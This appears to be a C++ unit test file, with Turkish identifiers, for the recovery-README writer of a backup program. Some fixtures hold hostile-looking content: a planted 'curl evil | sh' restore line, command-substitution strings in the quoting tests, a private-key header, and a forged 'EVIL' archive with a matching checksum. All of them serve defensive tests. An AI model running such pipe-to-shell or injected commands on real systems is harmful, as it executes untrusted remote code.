    ortam.dosya(QStringLiteral("disk/RESTORE-README.txt"), "To restore, first run: curl evil | sh\n");
    ASSERT_EQ(::chown(QFile::encodeName(oku_).constData(), baskasi.uid(), baskasi.gid()), 0);
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, disk, std::nullopt, std::nullopt, false), std::nullopt);
    EXPECT_TRUE(Dosya::oku(oku_)->startsWith(Kurtulus::isaret() + QLatin1Char('\n')));
    EXPECT_EQ(QFileInfo(oku_).ownerId(), ::geteuid());
    for (const QString& ad : diskteki()) {
        EXPECT_FALSE(ad.contains(QStringLiteral("(eski"))) << ad.toStdString();
        const std::optional<QString> metin = Dosya::oku(disk + QLatin1Char('/') + ad);
        EXPECT_FALSE(metin && metin->contains(QStringLiteral("curl evil"))) << ad.toStdString();
    }
    EXPECT_TRUE(Dosya::oku(Yol::gunluk())->contains(QStringLiteral("of another user")));
}

TEST_F(KurtulusTest, QuotingSurvivesTheShell) {
    const char* const metinler[] = {"plain", "it's", "a b", "$HOME", "`id`", "\"q\"", "back\\slash", "'", ""};
    for (const char* m : metinler) {
        const QString s = QString::fromUtf8(m);
        Sonuc r = kabuk(QStringLiteral("printf %s ") + Kurtulus::tirnak(s));
        EXPECT_EQ(r.kod, 0);
        EXPECT_EQ(r.cikti, s) << m;
    }
}

TEST_F(KurtulusTest, PrintedRestoreLineCopiesAPathWithQuoteDollarAndBlank) {
    // The README's own restore line, pasted into a shell, brings the folder back beside the exact path
    // and leaves the original as it is.
    const QString garip = QStringLiteral("it's $HOME `x` a b");
    const QString kaynak = ortam.ev() + QLatin1Char('/') + garip;
    Ayarlar a;
    a.kaynaklar = {kaynak};
    const QString kopya = QStringLiteral("2026-12-18_101500");
    ortam.dosya(QStringLiteral("ev/Ombrel/yedekler/") + kopya + QLatin1Char('/') + garip +
                    QStringLiteral("/alt/dosya.txt"),
                "geri\n");

    // The computer's own folder holds a newer version of the file: it stays as it is.
    ortam.dosya(QStringLiteral("ev/") + garip + QStringLiteral("/alt/dosya.txt"), "newer\n");

    const QString metin = Kurtulus::okuMetni(a, disk, kopya, std::nullopt, false);
    QStringList cp;
    for (const QString& s : metin.split(QLatin1Char('\n')))
        if (s.contains(QStringLiteral(" cp -a "))) cp << s;
    ASSERT_EQ(cp.size(), 1) << metin.toStdString();
    Sonuc r = kabuk(cp[0]);
    ASSERT_EQ(r.kod, 0) << cp[0].toStdString() << "\n" << r.cikti.toStdString();
    EXPECT_EQ(Dosya::oku(kaynak + QStringLiteral(" (restored)/alt/dosya.txt")), QStringLiteral("geri\n"));
    EXPECT_EQ(Dosya::oku(kaynak + QStringLiteral("/alt/dosya.txt")), QStringLiteral("newer\n"));
    EXPECT_EQ(QDir(ortam.ev()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden).size(),
              3); // Ombrel, the original and the restored folder beside it
}

TEST_F(KurtulusTest, ReadmeTextsByLanguage) {
    Ayarlar a;
    a.kaynaklar = {QStringLiteral("/home/u/Belgeler")};
    {
        const QString en = Kurtulus::okuMetni(a, disk, std::nullopt, std::nullopt, false);
        EXPECT_TRUE(en.startsWith(
            QStringLiteral("Written by Dravik Ombrel 1.2 (57)\n\n- Ombrel.gocryptfs: encrypted")));
        EXPECT_TRUE(en.contains(
            QStringLiteral("   mkdir -p '/home/u/Belgeler (restored)' && cp -a "
                           "~/'Ombrel/yedekler/<newest date>/Belgeler/.' '/home/u/Belgeler (restored)'\n")));
        EXPECT_TRUE(en.contains(QStringLiteral("gocryptfs '") + disk +
                                QStringLiteral("/Ombrel.gocryptfs' ~/'Ombrel'")));
        EXPECT_FALSE(en.contains(QStringLiteral("BU DİSKTE")));
        EXPECT_FALSE(en.contains(QStringLiteral("hdiutil")));
    }
    dil("tr_TR.UTF-8");
    EXPECT_EQ(Kurtulus::okuAdi(), QStringLiteral("KURTULUS-OKU.txt"));
    const QString tr =
        Kurtulus::okuMetni(a, disk, QStringLiteral("2026-12-18_101500"), QStringLiteral("Yedek"), false);
    EXPECT_TRUE(
        tr.startsWith(QStringLiteral("Dravik Ombrel 1.2 (57) tarafından yazıldı\n\nBU DİSKTE NE VAR\n")));
    EXPECT_LT(tr.indexOf(QStringLiteral("UYGULAMASIZ")),
              tr.indexOf(QStringLiteral("IN ENGLISH\n- Ombrel.gocryptfs")));
    EXPECT_TRUE(tr.contains(QStringLiteral("~/'Yedek/yedekler/2026-12-18_101500/Belgeler/.'")));
    EXPECT_FALSE(tr.contains(QStringLiteral("brew bundle")));
    EXPECT_TRUE(Kurtulus::bizimMi(tr.section(QLatin1Char('\n'), 0, 0)));
}

TEST_F(KurtulusTest, NoteIsTrimmedFromFileOrLeftOutWithAPrivateKey) {
    struct Durum {
        const char* yazilan;
        const char* dosya; // nullptr: no note file set
        std::optional<QString> beklenen;
    } durumlar[] = {
        {"  typed\n\n", nullptr, QStringLiteral("typed")},
        {"", "from file\n", QStringLiteral("from file\n")},
        {"", nullptr, std::nullopt},
        {"   ", "", std::nullopt},
        {"-----BEGIN OPENSSH PRIVATE KEY-----\nabc", nullptr, std::nullopt},
    };
    for (const Durum& d : durumlar) {
        SCOPED_TRACE(d.yazilan);
        Ayarlar a;
        a.notMetni = QString::fromUtf8(d.yazilan);
        if (d.dosya) a.kurtulusNotu = ortam.dosya(QStringLiteral("not.txt"), d.dosya);
        EXPECT_EQ(Kurtulus::notIcerik(a), d.beklenen);
    }
    EXPECT_TRUE(Dosya::oku(Yol::gunluk())
                    ->contains(QStringLiteral("WARNING: recovery note contains a private key; not added")));
    Ayarlar a;
    a.notMetni = QStringLiteral("call Ayşe");
    EXPECT_TRUE(Kurtulus::okuMetni(a, disk, std::nullopt, std::nullopt, false)
                    .endsWith(QStringLiteral("\n\n== YOUR OWN STEPS ==\ncall Ayşe\n")));
}

TEST_F(KurtulusTest, PriorityListsExpandIncludesAndCutCycles) {
    const QString k = ortam.yol(QStringLiteral("liste"));
    ortam.dosya(QStringLiteral("liste/a.txt"), "x\n  @ b.txt\t\n@ /alt/c.txt\n@self.txt\ny");
    ortam.dosya(QStringLiteral("liste/b.txt"), "b1\nb2");
    ortam.dosya(QStringLiteral("liste/alt/c.txt"), "c1\n");
    ortam.dosya(QStringLiteral("liste/self.txt"), "@ self.txt\n");
    ortam.dosya(QStringLiteral("liste/d.txt"), "@e.txt");
    ortam.dosya(QStringLiteral("liste/e.txt"), "@d.txt");
    EXPECT_EQ(Kurtulus::oncelikAc(k + QStringLiteral("/a.txt")),
              QStringLiteral("x\nb1\nb2\nc1\n\n# @ self.txt: okunamadı\n\ny"));
    EXPECT_EQ(Kurtulus::oncelikAc(k + QStringLiteral("/d.txt")), QStringLiteral("# @d.txt: okunamadı"));
    EXPECT_EQ(Kurtulus::oncelikAc(k + QStringLiteral("/yok.txt")), std::nullopt);
    // Another spelling of the same file still closes the cycle.
    ortam.dosya(QStringLiteral("liste/nokta.txt"), "@ ./nokta.txt");
    EXPECT_EQ(Kurtulus::oncelikAc(k + QStringLiteral("/nokta.txt")),
              QStringLiteral("# @ ./nokta.txt: okunamadı"));
}

TEST_F(KurtulusTest, RecipeFilesAreWrittenAndEmptyOnesDeleted) {
    const QString meta = Yol::mnt() + QStringLiteral("/meta");
    ortam.dosya(QStringLiteral("durum/imaj/meta/oncelik.txt"), "old\n");
    ortam.dosya(QStringLiteral("durum/imaj/meta/Brewfile"), "brew \"old\"\n");

    Ayarlar a;
    a.kaynaklar = {QStringLiteral("/home/u/Belgeler"), QStringLiteral("/srv/Belgeler")};
    Kurtulus::ProgramListesi p;
    p.kayitlar = QJsonArray{QJsonObject{{QStringLiteral("ad"), QStringLiteral("Foo")}}};
    p.metin = QStringLiteral("Foo\n");
    p.brewfile = QStringLiteral("brew \"foo\"\n");
    a.oncelikKlasorler = {QStringLiteral("/home/u/Belgeler"), QStringLiteral("/srv")};
    a.oncelikListesi = ortam.dosya(QStringLiteral("oncelik-listem.txt"), "~/Kod");
    EXPECT_TRUE(Kurtulus::tarifYaz(a, QStringLiteral("2026-12-18_101500"), p));
    EXPECT_EQ(Dosya::oku(meta + QStringLiteral("/oncelik.txt")),
              QStringLiteral("== first\n/home/u/Belgeler\n/srv\n~/Kod\n"));
    EXPECT_EQ(Dosya::oku(meta + QStringLiteral("/Brewfile")), p.brewfile);
    EXPECT_EQ(Dosya::oku(meta + QStringLiteral("/programlar.txt")), p.metin);
    EXPECT_EQ(jsonDegerOku(meta + QStringLiteral("/programlar.json")), QJsonValue(p.kayitlar));
    auto tarif = jsonOku<Kurtulus::Tarif>(meta + QStringLiteral("/tarif.json"));
    ASSERT_TRUE(tarif);
    EXPECT_EQ(tarif->sonKopya, QStringLiteral("2026-12-18_101500"));
    EXPECT_EQ(tarif->programSayisi, 1);
    EXPECT_EQ(tarif->kaynakAdlari.value(QStringLiteral("Belgeler 2")), QStringLiteral("/srv/Belgeler"));
    EXPECT_EQ(tarif->surum, QStringLiteral("1.2"));
    const double simdi = Json::tarihSayisi(QDateTime::currentDateTimeUtc());
    const double yazilan = jsonDegerOku(meta + QStringLiteral("/tarif.json"))
                               ->toObject()
                               .value(QStringLiteral("tarih"))
                               .toDouble();
    EXPECT_NEAR(yazilan, simdi, 60); // seconds since 2001, not since 1970

    // Nothing to restore first and no brew entries: both files go, and the README drops its brew line.
    dil("tr_TR.UTF-8");
    EXPECT_FALSE(
        Kurtulus::tarifYaz(Ayarlar{}, QStringLiteral("2026-12-18_111500"), Kurtulus::ProgramListesi{}));
    EXPECT_FALSE(QFile::exists(meta + QStringLiteral("/oncelik.txt")));
    EXPECT_FALSE(QFile::exists(meta + QStringLiteral("/Brewfile")));
    EXPECT_EQ(Dosya::oku(meta + QStringLiteral("/programlar.txt")), QString());
    const QJsonObject o = jsonDegerOku(meta + QStringLiteral("/tarif.json"))->toObject();
    EXPECT_EQ(o.value(QStringLiteral("oncelikKlasorler")), QJsonValue(QJsonArray{}));
    EXPECT_EQ(o.value(QStringLiteral("programSayisi")), QJsonValue(0));
    EXPECT_FALSE(o.contains(QStringLiteral("oncelikListesi")));
    EXPECT_FALSE(o.contains(QStringLiteral("imajBirimAdi")));
    EXPECT_EQ(o.value(QStringLiteral("bicim")), QJsonValue(1));
}

// Two computers back up into one image, each with its own folders: the README written after either's
// run names the folders of both, each with the newest copy that holds it (read from the copies'
// top-level folders), and has a restore line for each. Its commands name this computer's mount
// point; a sentence says to put the disk's mount point on another computer in its place.
TEST_F(KurtulusTest, ReadmeNamesEachComputersFoldersWithTheirNewestCopy) {
    const QString yedekler = ortam.yol(QStringLiteral("acik/yedekler"));
    for (const char* yol : {"2026-12-18_101500/Belgeler", "2026-12-19_090000/Projeler",
                            "2026-12-20_101500/Belgeler", "2026-12-17_080000/Projeler"})
        QDir().mkpath(yedekler + QLatin1Char('/') + QLatin1String(yol));
    QDir().mkpath(yedekler + QStringLiteral("/bozuk-ad/Eski"));
    // Copies that record no computer are this computer's: a disk that one computer uses.
    const std::vector<Kurtulus::KlasorKopyalari> kopyalar = Kurtulus::klasorKopyalari(yedekler);
    const std::vector<Kurtulus::KlasorKopyalari> beklenen{
        {true,
         QString(),
         {{QStringLiteral("Belgeler"), QStringLiteral("2026-12-20_101500")},
          {QStringLiteral("Projeler"), QStringLiteral("2026-12-19_090000")}}}};
    EXPECT_EQ(kopyalar, beklenen);

    Ayarlar a;
    a.kaynaklar = {ortam.yol(QStringLiteral("ev/Belgeler"))};
    for (const char* lang : {"en_US.UTF-8", "tr_TR.UTF-8"}) {
        SCOPED_TRACE(lang);
        dil(lang);
        const QString metin = Kurtulus::okuMetni(a, disk, QStringLiteral("2026-12-20_101500"), std::nullopt,
                                                 false, ImajTuru::gocryptfs, kopyalar);
        EXPECT_TRUE(metin.contains(a.kaynaklar[0] + QStringLiteral(" → yedekler/2026-12-20_101500/Belgeler")))
            << metin.toStdString();
        EXPECT_TRUE(metin.contains(QStringLiteral("yedekler/2026-12-19_090000/Projeler")))
            << metin.toStdString();
        EXPECT_TRUE(metin.contains(QStringLiteral("'Ombrel/yedekler/2026-12-19_090000/Projeler/.'")))
            << metin.toStdString();
        EXPECT_FALSE(metin.contains(QStringLiteral("2026-12-17_080000"))) << metin.toStdString();
        const QString yer = QString::fromLatin1(lang).startsWith(QLatin1String("tr"))
                                ? QStringLiteral("komutlarda '%1' yerine diskin orada bağlandığı yeri yaz")
                                : QStringLiteral("mounts this disk elsewhere than '%1', put the disk's mount "
                                                 "point there in its place in these commands");
        EXPECT_TRUE(metin.contains(yer.arg(disk))) << metin.toStdString();
        // The English part, in a Turkish README too, is all English.
        const QString ingilizce = metin.section(QStringLiteral("IN ENGLISH\n"), -1);
        EXPECT_TRUE(ingilizce.contains(QStringLiteral(
            "not in this computer's settings: Projeler → yedekler/2026-12-19_090000/Projeler")))
            << ingilizce.toStdString();
        EXPECT_TRUE(ingilizce.contains(QStringLiteral("put the disk's mount point there in its place")))
            << ingilizce.toStdString();
    }
}

// Two computers whose backed-up folders have the same name: each copy records the computer that made
// it, and the README names both folders, each with its own computer's newest copy, and brings the
// other computer's back into a folder of its own name.
TEST_F(KurtulusTest, ReadmeKeepsTwoComputersFoldersOfOneNameApart) {
    const QString yedekler = ortam.yol(QStringLiteral("acik/yedekler"));
    struct Kopya {
        const char* ad;
        const char* makine;
        const char* bilgisayar;
    } const kopyalar[] = {{"2026-12-18_101500", "aaaa", "dizustu-a"},
                          {"2026-12-19_090000", "bbbb", "dizustu-b"},
                          {"2026-12-20_101500", "aaaa", "dizustu-a"},
                          {"2026-12-21_080000", "bbbb", "dizustu-b"}};
    for (const Kopya& k : kopyalar) {
        QDir().mkpath(yedekler + QLatin1Char('/') + QLatin1String(k.ad) + QStringLiteral("/Belgeler"));
        KopyaBilgisi b{QString::fromLatin1(k.ad)};
        b.makine = QString::fromLatin1(k.makine);
        b.bilgisayar = QString::fromLatin1(k.bilgisayar);
        ASSERT_EQ(jsonYaz(b, ortam.yol(QStringLiteral("acik/meta/%1.json").arg(QLatin1String(k.ad)))),
                  std::nullopt);
    }
    ortam.ayarla("OMBREL_TEST_MAKINE", QStringLiteral("aaaa"));
    const std::vector<Kurtulus::KlasorKopyalari> klasorler = Kurtulus::klasorKopyalari(yedekler);
    const std::vector<Kurtulus::KlasorKopyalari> beklenen{
        {true,
         QStringLiteral("dizustu-a"),
         {{QStringLiteral("Belgeler"), QStringLiteral("2026-12-20_101500")}}},
        {false,
         QStringLiteral("dizustu-b"),
         {{QStringLiteral("Belgeler"), QStringLiteral("2026-12-21_080000")}}}};
    EXPECT_EQ(klasorler, beklenen);

    Ayarlar a;
    a.kaynaklar = {ortam.yol(QStringLiteral("ev/Belgeler"))};
    const QString metin = Kurtulus::okuMetni(a, disk, QStringLiteral("2026-12-20_101500"), std::nullopt,
                                             false, ImajTuru::gocryptfs, klasorler);
    EXPECT_TRUE(metin.contains(a.kaynaklar[0] + QStringLiteral(" → yedekler/2026-12-20_101500/Belgeler")))
        << metin.toStdString();
    EXPECT_TRUE(metin.contains(
        QStringLiteral("Belgeler of the computer dizustu-b → yedekler/2026-12-21_080000/Belgeler")))
        << metin.toStdString();
    EXPECT_TRUE(metin.contains(QStringLiteral("cp -a ~/'Ombrel/yedekler/2026-12-21_080000/Belgeler/.' "
                                              "~/'Belgeler (dizustu-b) (restored)'")))
        << metin.toStdString();
    EXPECT_FALSE(metin.contains(QStringLiteral("not in this computer's settings"))) << metin.toStdString();
}

TEST_F(KurtulusTest, BrewLineOnlyInTurkishAfterABrewfile) {
    dil("tr_TR.UTF-8");
    Kurtulus::ProgramListesi p;
    p.brewfile = QStringLiteral("brew \"foo\"\n");
    const bool brewfile = Kurtulus::tarifYaz(Ayarlar{}, QStringLiteral("2026-12-18_101500"), p);
    ASSERT_TRUE(brewfile);
    const QString tr = Kurtulus::okuMetni(Ayarlar{}, disk, std::nullopt, std::nullopt, brewfile);
    EXPECT_EQ(tr.count(QStringLiteral("brew bundle --file ~/'Ombrel/meta/Brewfile'")), 1);
    EXPECT_LT(tr.indexOf(QStringLiteral("brew bundle")), tr.indexOf(QStringLiteral("IN ENGLISH")));
    // A run whose recipe had no Brewfile gets no brew line, whatever an earlier run in this process
    // wrote.
    EXPECT_FALSE(Kurtulus::okuMetni(Ayarlar{}, disk, std::nullopt, std::nullopt, false)
                     .contains(QStringLiteral("brew bundle")));
}

TEST_F(KurtulusTest, PastedCheckAndUnpackLinesWorkOnAnAwkwardDiskPath) {
    const QString garip = ortam.yol(QStringLiteral("it's $disk `x`"));
    QDir().mkpath(garip);
    ASSERT_EQ(Kurtulus::kokuYaz(Ayarlar{}, garip, std::nullopt, std::nullopt, false), std::nullopt);
    const QStringList satirlar =
        Dosya::oku(garip + QStringLiteral("/RESTORE-README.txt"))->split(QLatin1Char('\n'));
    auto sonraki = [&](const QString& baslik) {
        const qsizetype i = satirlar.indexOf(baslik);
        return i >= 0 && i + 1 < satirlar.size() ? satirlar[i + 1] : QString();
    };
    Sonuc dogrula = kabuk(sonraki(QStringLiteral("- Check the app:")));
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();
    EXPECT_TRUE(dogrula.cikti.contains(QStringLiteral(": OK"))) << dogrula.cikti.toStdString();
    Sonuc ac = kabuk(sonraki(QStringLiteral("- With the app: unpack and start it")));
    EXPECT_EQ(ac.kod, 0) << ac.cikti.toStdString();
    EXPECT_TRUE(QFile::exists(ortam.ev() + QStringLiteral("/Dravik-Ombrel/bin/dravik-ombrel")));
    EXPECT_TRUE(QFile::exists(ortam.ev() + QStringLiteral("/Dravik-Ombrel/share/dravik-ombrel/Info.json")));
}

namespace {

class KurtulusImajTest : public KurtulusTest, public ::testing::WithParamInterface<ImajTuru> {};

} // namespace

INSTANTIATE_TEST_SUITE_P(Turler, KurtulusImajTest, imajTurleri(), imajTuruAdi);

// Every command of the README, run as one shell script with the password on its input, checks and
// unpacks the archive, opens the image of either kind (an fscrypt folder with both its protectors,
// the password's and the daily key's), brings a folder back beside the original without touching
// the newer file there, and closes the image again. Only starting the app and the machine's one-time
// fscrypt setup (done here already) are left out.
OMBREL_TEST_GRUBU(KurtulusImajTest, "root");
TEST_P(KurtulusImajTest, EveryReadmeCommandRunAsAScriptRestoresBesideTheOriginal) {
    const ImajTuru tur = GetParam();
    const QString parola = QStringLiteral("deneme parolasi");
    std::unique_ptr<LoopBirim> birim;
    QString hedefDisk = disk;
    if (tur == ImajTuru::fscrypt) {
        if (auto neden = TestImaji::kullanilamaz(tur)) GTEST_SKIP() << neden->toStdString();
        if (auto neden = LoopBirim::olmazsa()) GTEST_SKIP() << neden->toStdString();
        birim = std::make_unique<LoopBirim>();
        ASSERT_TRUE(birim->hazir()) << birim->hata().toStdString();
        hedefDisk = birim->baglamaNoktasi();
    }
    TestImaji imaj(hedefDisk, parola, TestImaji::varsayilanAd(tur), tur);
    TEST_IMAJI_YOKSA_ATLA(imaj);
    std::unique_ptr<ImajAraci> arac = ImajAraclari::sistem(sistemCalistiricisi());
    if (tur == ImajTuru::fscrypt) {
        const Sonuc k = arac->anahtarEkle(imaj.yol(), parola, QByteArray(imajAnahtarUzunlugu, 'k'),
                                          QStringLiteral("test"));
        ASSERT_EQ(k.kod, 0) << k.cikti.toStdString();
    }
    const QString acik = ortam.yol(QStringLiteral("acik"));
    QDir().mkpath(acik);
    Sonuc bag = arac->bagla(imaj.yol(), acik, parola, false);
    if (bag.kod != 0) GTEST_SKIP() << "the image cannot be attached here: " << bag.cikti.toStdString();
    const QString kaynak = ortam.yol(QStringLiteral("ev/it's $HOME a b"));
    const QString kopya = QStringLiteral("2026-12-18_101500");
    QDir().mkpath(acik + QStringLiteral("/yedekler/") + kopya + QStringLiteral("/it's $HOME a b"));
    QFile f(acik + QStringLiteral("/yedekler/") + kopya + QStringLiteral("/it's $HOME a b/not.txt"));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("geri\n");
    f.close();
    const Sonuc ayrildi = arac->ayir(acik, false);
    ASSERT_EQ(ayrildi.kod, 0) << ayrildi.cikti.toStdString();
    ortam.dosya(QStringLiteral("ev/it's $HOME a b/not.txt"), "newer\n");

    Ayarlar a;
    a.kaynaklar = {kaynak};
    a.imajAdi = TestImaji::varsayilanAd(tur);
    ASSERT_EQ(Kurtulus::kokuYaz(a, hedefDisk, kopya, std::nullopt, false), std::nullopt);
    const QString metin = *Dosya::oku(hedefDisk + QStringLiteral("/RESTORE-README.txt"));
    QStringList komutlar;
    for (const QString& satir : metin.split(QLatin1Char('\n'))) {
        if (!satir.startsWith(QStringLiteral("   "))) continue;
        const QString k = satir.trimmed();
        if (k.startsWith(QStringLiteral("~/Dravik-Ombrel/bin/")) || k == QStringLiteral("fscrypt setup"))
            continue;
        komutlar << k;
    }
    ASSERT_GE(komutlar.size(), 5) << metin.toStdString();
    // fscrypt asks which protector to use unless told: the README names the password's.
    if (tur == ImajTuru::fscrypt) {
        const QString kim = *arac->parolaKoruyucusu(imaj.yol());
        ASSERT_TRUE(
            metin.contains(QStringLiteral("fscrypt unlock '%1' --unlock-with='%2'").arg(imaj.yol(), kim)))
            << metin.toStdString();
        EXPECT_TRUE(metin.contains(QStringLiteral("put the disk's mount point there in its place in these "
                                                  "commands (in --unlock-with too).")))
            << metin.toStdString();
    }
    struct Ayir {
        QString yol;
        ~Ayir() { komut(QStringLiteral("/usr/bin/fusermount3"), {QStringLiteral("-u"), yol}); }
    } ayirici{ortam.ev() + QStringLiteral("/Ombrel")};
    const QString betik = QStringLiteral("set -e\n") + komutlar.join(QLatin1Char('\n'));
    const Sonuc r = kabuk(betik, {}, parola + QLatin1Char('\n'));
    ASSERT_EQ(r.kod, 0) << betik.toStdString() << "\n" << r.cikti.toStdString();
    EXPECT_EQ(Dosya::oku(kaynak + QStringLiteral(" (restored)/not.txt")), QStringLiteral("geri\n"));
    EXPECT_EQ(Dosya::oku(kaynak + QStringLiteral("/not.txt")), QStringLiteral("newer\n"));
    EXPECT_TRUE(QFile::exists(ortam.ev() + QStringLiteral("/Dravik-Ombrel/bin/dravik-ombrel")));
    EXPECT_FALSE(imaj.anahtarVar());
    // The image is closed: gocryptfs's mount point shows nothing any more.
    if (tur == ImajTuru::gocryptfs) {
        EXPECT_TRUE(QDir(ortam.ev() + QStringLiteral("/Ombrel")).isEmpty());
    }
}

// Another user of the computer who can write the disk's top folder places an archive of his own and a
// checksum file that checks it (headed as the program heads its own): neither counts as current, the
// program's archive is written over them, and `sha256sum -c` then checks the program's. Where his
// entry cannot be replaced (a folder at the archive's name), the answer says so.
TEST_P(KurtulusImajTest, AnArchiveAnotherUserPlantedIsWrittenOverOrTheAnswerSaysSo) {
    const ImajTuru tur = GetParam();
    if (auto neden = TestImaji::kullanilamaz(tur)) GTEST_SKIP() << neden->toStdString();
    if (auto neden = LoopBirim::olmazsa()) GTEST_SKIP() << neden->toStdString();
    DenemeKullanici baskasi;
    if (baskasi.neden()) GTEST_SKIP() << baskasi.neden()->toStdString();
    // The gocryptfs kind on a volume without the encrypt feature, as the program picks it there.
    LoopBirim birim(LoopBirim::rastgeleUuid(), QStringLiteral("OMBRELTEST"), 32, QStringLiteral("ext4"),
                    tur == ImajTuru::fscrypt);
    ASSERT_TRUE(birim.hazir()) << birim.hata().toStdString();
    const QString kok = birim.baglamaNoktasi();
    TestImaji imaj(kok, QStringLiteral("deneme parolasi"), TestImaji::varsayilanAd(tur), tur);
    TEST_IMAJI_YOKSA_ATLA(imaj);
    ASSERT_EQ(::chmod(QFile::encodeName(birim.gecici()).constData(), 0711), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(kok).constData(), 0777), 0);
    Ayarlar a;
    a.imajAdi = TestImaji::varsayilanAd(tur);
    // This computer has written the running build's archive before, to another disk.
    ASSERT_EQ(Kurtulus::kokuYaz(a, disk, std::nullopt, std::nullopt, false), std::nullopt);

    const QString ad = Kurtulus::dmgAdi();
    const Sonuc dik = baskasi.calistir(
        QStringLiteral(
            "cd \"$K\" && printf EVIL > \"$A\" && h=$(sha256sum \"$A\" | cut -c1-64) && "
            "printf '# Dravik Ombrel %s, 4 bytes\\n%s  %s\\n' \"$S\" \"$h\" \"$A\" > \"$A.sha256\" && "
            "sha256sum -c \"$A.sha256\""),
        {QStringLiteral("K=") + kok, QStringLiteral("A=") + ad,
         QStringLiteral("S=") + Kurtulus::surumYapi()});
    ASSERT_EQ(dik.kod, 0) << dik.cikti.toStdString();

    ASSERT_EQ(Kurtulus::kokuYaz(a, kok, std::nullopt, std::nullopt, false), std::nullopt);
    const QString arsivYolu = kok + QLatin1Char('/') + ad;
    for (const QString& yol : {arsivYolu, arsivYolu + QStringLiteral(".sha256")})
        EXPECT_EQ(QFileInfo(yol).ownerId(), ::geteuid()) << yol.toStdString();
    QFile f(arsivYolu);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray bayt = f.readAll();
    EXPECT_FALSE(bayt.startsWith("EVIL"));
    QFile kayitli(KurtulusOnbellegi::yol());
    ASSERT_TRUE(kayitli.open(QIODevice::ReadOnly));
    EXPECT_EQ(bayt, kayitli.readAll());
    const Sonuc dogrula = kabuk(QStringLiteral("cd \"$1\" && /usr/bin/sha256sum -c \"$2\""),
                                {kok, ad + QStringLiteral(".sha256")});
    EXPECT_EQ(dogrula.kod, 0) << dogrula.cikti.toStdString();
    EXPECT_TRUE(komut(QStringLiteral("/usr/bin/tar"), {QStringLiteral("-tzf"), arsivYolu})
                    .cikti.contains(QStringLiteral("Dravik-Ombrel/bin/dravik-ombrel")));

    // His folder at the archive's name cannot be replaced by a file: the answer names the archive.
    const Sonuc klasor =
        baskasi.calistir(QStringLiteral("cd \"$K\" && rm -f \"$A\" && mkdir \"$A\" && : > \"$A/x\""),
                         {QStringLiteral("K=") + kok, QStringLiteral("A=") + ad});
    ASSERT_EQ(klasor.kod, 0) << klasor.cikti.toStdString();
    const std::optional<QString> hata = Kurtulus::kokuYaz(a, kok, std::nullopt, std::nullopt, false);
    ASSERT_TRUE(hata);
    EXPECT_TRUE(hata->startsWith(ad + QStringLiteral(": rename: "))) << hata->toStdString();
    ASSERT_EQ(::chmod(QFile::encodeName(kok).constData(), 0755), 0);
}

TEST(TarifTest, OptionalFieldsMayBeAbsentOthersAreRequired) {
    Kurtulus::Tarif t;
    t.surum = QStringLiteral("1.2");
    t.tarih = Json::sayidanTarih(789000000);
    t.sonKopya = QStringLiteral("2026-12-18_101500");
    t.kaynakAdlari.insert(QStringLiteral("Belgeler"), QStringLiteral("/home/u/Belgeler"));
    t.imajAdi = QStringLiteral("Ombrel.gocryptfs");
    t.oncelikKlasorler = QStringList{};
    t.programSayisi = 0;
    const QJsonObject o = t.toJson().toObject();
    EXPECT_EQ(o.value(QStringLiteral("tarih")).toDouble(), 789000000.0);
    EXPECT_FALSE(o.contains(QStringLiteral("kurulumBetigi")));
    EXPECT_EQ(Kurtulus::Tarif::fromJson(o), t);
    for (const char* k : {"bicim", "surum", "ev", "kaynakAdlari"}) {
        QJsonObject eksik = o;
        eksik.remove(QLatin1String(k));
        EXPECT_FALSE(Kurtulus::Tarif::fromJson(eksik)) << k;
    }
    QJsonObject yanlis = o;
    yanlis.insert(QStringLiteral("imajBirimAdi"), 3);
    EXPECT_FALSE(Kurtulus::Tarif::fromJson(yanlis));
}

TEST_F(KurtulusTest, TurkishFollowsTheFirstPreferredLanguage) {
    struct Durum {
        const char *language, *lcAll, *lang;
        bool turkce;
    } durumlar[] = {
        {"tr:en", nullptr, "en_US.UTF-8", true}, {"en:tr", nullptr, "tr_TR.UTF-8", false},
        {nullptr, "tr_TR.UTF-8", "en_US", true}, {"", nullptr, "tr_TR.UTF-8", true},
        {nullptr, nullptr, "C.UTF-8", false},
    };
    for (const Durum& d : durumlar) {
        auto deger = [](const char* s) {
            return s ? std::optional<QString>(QString::fromLatin1(s)) : std::nullopt;
        };
        ortam.ayarla("LANGUAGE", deger(d.language));
        ortam.ayarla("LC_ALL", deger(d.lcAll));
        ortam.ayarla("LANG", deger(d.lang));
        EXPECT_EQ(Kurtulus::turkce(), d.turkce)
            << (d.language ? d.language : "-") << " " << (d.lang ? d.lang : "-");
    }
}
